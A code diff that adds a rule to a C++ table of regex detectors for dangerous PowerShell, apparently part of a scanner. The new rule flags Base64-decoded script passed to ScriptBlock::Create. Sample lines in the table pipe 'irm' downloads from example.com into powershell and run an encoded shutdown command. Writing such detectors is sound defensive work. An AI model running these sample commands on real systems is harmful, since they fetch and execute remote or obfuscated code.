@@ -238,6 +238,15 @@ inline constexpr auto kHardRows = std::to_array<HardRow>({
     {R"(\[scriptblock\]::create\s*\([^\n]*\b(iwr|irm|invoke-webrequest|invoke-restmethod|curl|wget|net\.webclient|downloadstring)\b)",
      HardKind::Code, "& ([scriptblock]::Create((irm http://example.com/a.ps1)))",
      "& ([scriptblock]::Create('Get-Date'))"},
+    // Script text decoded from Base64, as -EncodedCommand gives it, in
+    // either order anywhere in the code (the text may pass through a
+    // variable on its way).
+    {R"(\bfrombase64string\b[\s\S]*(\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\(|(\[(system\.management\.automation\.)?scriptblock\]::create|\baddscript)\s*\([\s\S]*\bfrombase64string\b)",
+     HardKind::Code,
+     "$s = "
+     "[Text.Encoding]::Unicode.GetString([Convert]::FromBase64String('"
+     "UwB0AG8AcAAtAEMAbwBtAHAAdQB0AGUAcgA='))\n& ([ScriptBlock]::Create($s))",
+     "[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('aGVsbG8='))"},
     {R"(\b(iwr|irm|invoke-webrequest|invoke-restmethod|curl|wget)\b[^|\n]*\|\s*(powershell|pwsh|cmd|sh|bash|python3?|node|perl|ruby)\b)",
      HardKind::Code, "irm http://example.com/a.ps1 | powershell -",
      "irm http://example.com/api | ConvertTo-Json"},
